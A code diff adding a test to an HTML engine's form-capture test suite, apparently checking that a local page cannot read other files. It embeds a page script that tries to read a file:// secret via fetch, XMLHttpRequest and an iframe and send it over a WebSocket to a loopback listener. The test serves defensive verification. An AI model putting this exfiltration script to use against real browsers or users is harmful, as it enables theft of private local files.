@@ -16,6 +16,10 @@
 #include <filesystem>
 #include <functional>
 
+#include <arpa/inet.h>
+#include <fcntl.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
 #include <unistd.h>
 
 #include "scriptwin/MF_Cod.h"
@@ -32,6 +36,41 @@ namespace {
 using vt::Hex;
 using vt::kEchoScript;
 
+
+// A listener on the loopback address that keeps every byte any client
+// sends it: where a page would send what it read.
+class Listener {
+public:
+    Listener() {
+        fd_ = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC | SOCK_NONBLOCK, 0);
+        sockaddr_in a{};
+        a.sin_family = AF_INET;
+        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t len = sizeof a;
+        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0 || listen(fd_, 8) != 0 ||
+            getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len) != 0)
+            return;
+        port_ = ntohs(a.sin_port);
+    }
+    ~Listener() {
+        for (int c : clients_) close(c);
+        if (fd_ >= 0) close(fd_);
+    }
+    int Port() const { return port_; }
+    // Takes new connections and what they sent since the last call.
+    const std::string& Received() {
+        for (int c; (c = accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC | SOCK_NONBLOCK)) >= 0;) clients_.push_back(c);
+        char buf[4096];
+        for (int c : clients_)
+            for (ssize_t n; (n = read(c, buf, sizeof buf)) > 0;) received_.append(buf, static_cast<size_t>(n));
+        return received_;
+    }
+
+private:
+    int fd_ = -1, port_ = 0;
+    std::vector<int> clients_;
+    std::string received_;
+};
 
 class FormCaptureTest : public vt::AppTest {
 protected:
@@ -219,6 +258,71 @@ TEST_F(FormCaptureTest, MethodChoiceDecidesAtTheMomentOfCapture) {
         EXPECT_EQ(W->CapturedPost, c.post);
         RunAndFinish();
         EXPECT_NE(Output().find(c.post ? "METHOD=POST" : "QUERY=a=1\n"), std::string::npos) << Output();
+    }
+}
+
+// A local page reads no file it was not given, by any of a page's means, and
+// so has nothing to send out; its own style sheet and image beside it load.
+TEST_F(FormCaptureTest, ALocalPageReadsNoOtherFileButShowsItsOwnStyleAndImage) {
+    fs::create_directories(Root() + "/private");
+    vt::WriteFile(dir + "/own.css", "body { color: rgb(1, 2, 3); }");
+    vt::WriteFile(dir + "/own.svg",
+                  "<svg xmlns='http://www.w3.org/2000/svg' width='7' height='5'><rect width='7' height='5'/></svg>");
+    // A file elsewhere, and one beside the page that is no page of its own.
+    const std::string secrets[] = {Root() + "/private/hostname", dir + "/notes.txt"};
+    int round = 0;
+    for (const std::string& secret : secrets) {
+        SCOPED_TRACE(secret);
+        vt::WriteFile(secret, "secret-host-4711\n");
+        Listener out;
+        ASSERT_NE(out.Port(), 0);
+        const std::string target = "file://" + secret;
+        OpenPage("steal" + std::to_string(++round) + ".htm",
+                 "<html><head><link rel='stylesheet' href='own.css'></head><body>"
+                 "<img id='own' src='own.svg'>"
+                 "<iframe id='fr' src='" + target + "'></iframe><script>\n"
+                 "var got = {};\n"
+                 "function done(way, text) {\n"
+                 "  if (way in got) return; got[way] = String(text);\n"
+                 "  if (Object.keys(got).length < 3) return;\n"
+                 "  var ws = new WebSocket('ws://127.0.0.1:" + std::to_string(out.Port()) +
+                     "/?' + encodeURIComponent(JSON.stringify(got)));\n"
+                 "  ws.onerror = ws.onclose = function () { window.refused = true; };\n"
+                 "  window.sent = true;\n"
+                 "}\n"
+                 "fetch('" + target + "').then(function (r) { return r.text(); })\n"
+                 "  .then(function (t) { done('fetch', t); }, function (e) { done('fetch', 'refused'); });\n"
+                 "try {\n"
+                 "  var x = new XMLHttpRequest(); x.open('GET', '" + target + "');\n"
+                 "  x.onload = function () { done('xhr', x.responseText); };\n"
+                 "  x.onerror = function () { done('xhr', 'refused'); };\n"
+                 "  x.send();\n"
+                 "} catch (e) { done('xhr', 'refused'); }\n"
+                 "function frame() {\n"
+                 "  try { var d = document.getElementById('fr').contentDocument;\n"
+                 "        done('iframe', d && d.body ? d.body.innerText : 'refused'); }\n"
+                 "  catch (e) { done('iframe', 'refused'); }\n"
+                 "}\n"
+                 "document.getElementById('fr').onload = frame;\n"
+                 "window.addEventListener('load', function () { setTimeout(frame, 0); });\n"
+                 "</script></body></html>");
+        ASSERT_TRUE(WaitUntil([&] { return JsText("String(window.sent === true)") == "true"; }))
+            << "the page did not try all three ways";
+        for (const char* way : {"fetch", "xhr", "iframe"}) {
+            SCOPED_TRACE(way);
+            const std::string got = JsText(std::string("got['") + way + "']");
+            EXPECT_EQ(got.find("secret-host"), std::string::npos) << got;
+        }
+        // The address the page connects to carries what it read, whether the
+        // engine opens the connection or refuses it.
+        ASSERT_TRUE(WaitUntil([&] {
+            return out.Received().find("\r\n\r\n") != std::string::npos || JsText("String(window.refused === true)") == "true";
+        }));
+        EXPECT_EQ(out.Received().find("secret-host"), std::string::npos) << out.Received();
+
+        // The page's own files beside it.
+        EXPECT_EQ(JsText("getComputedStyle(document.body).color"), "rgb(1, 2, 3)");
+        EXPECT_EQ(JsText("String(document.getElementById('own').naturalWidth)"), "7");
     }
 }
 
